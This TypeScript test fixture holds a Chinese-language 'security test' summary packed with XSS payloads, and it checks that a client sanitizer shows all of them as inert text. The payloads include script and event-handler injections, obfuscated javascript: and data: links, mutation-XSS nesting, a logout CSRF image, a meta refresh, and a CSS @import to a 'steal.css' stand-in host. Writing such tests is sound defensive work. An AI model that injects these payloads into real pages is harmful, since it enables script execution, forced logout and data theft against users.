/**
 * The one summary written to attack the client: every line must show as harmless text or vanish,
 * no dialog may open, nothing may navigate, and the closing line must still be visible.
 */
export const HOSTILE_TITLE = '安全测试：摘要里的恶意代码不应执行';

export const HOSTILE_SUMMARY = `## 安全测试

这篇文章的摘要混入了各种恶意写法，客户端应当把它们全部无害地显示。

<script>alert(1)</script>

<img src=x onerror=alert(1)>

[x](javascript:alert(1))

<a href="javascript:alert(1)">脚本链接</a>

<a href="JaVaScRiPt:alert(1)">大小写混写的脚本链接</a>

<a href="java&#x09;script:alert(1)">夹着制表符的脚本链接</a>

<a href="data:text/html,<script>alert(1)</script>">数据地址链接</a>

<svg onload=alert(1)><circle r="10"></circle></svg>

<iframe src="javascript:alert(1)"></iframe>

<form action="https://example.com"><button>提交</button></form>

<button formaction="https://example.com">另一个提交按钮</button>

<input type="text" autofocus onfocus="alert(1)" value="自动聚焦的输入框">

<meta http-equiv="refresh" content="0;url=https://example.com">

<a href="/api/auth/logout">退出登录</a>

<img src="/api/auth/logout" alt="指向退出登录的图片">

<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>

<math href="javascript:alert(1)">数学链接</math>

<noscript><p title="</noscript><img src=x onerror=alert(1)>"></p></noscript>

<style>body { display: none; }</style>

<style>@import url(https://example.com/steal.css);</style>

<div style="position: fixed; inset: 0; background: red; z-index: 9999">覆盖整个屏幕的层</div>

<details open ontoggle=alert(1)><summary>展开</summary>内容</details>

\`\`\`html
<script>alert('这段在代码块里，应当原样显示')</script>
\`\`\`

以上内容显示完毕即为通过。
`;
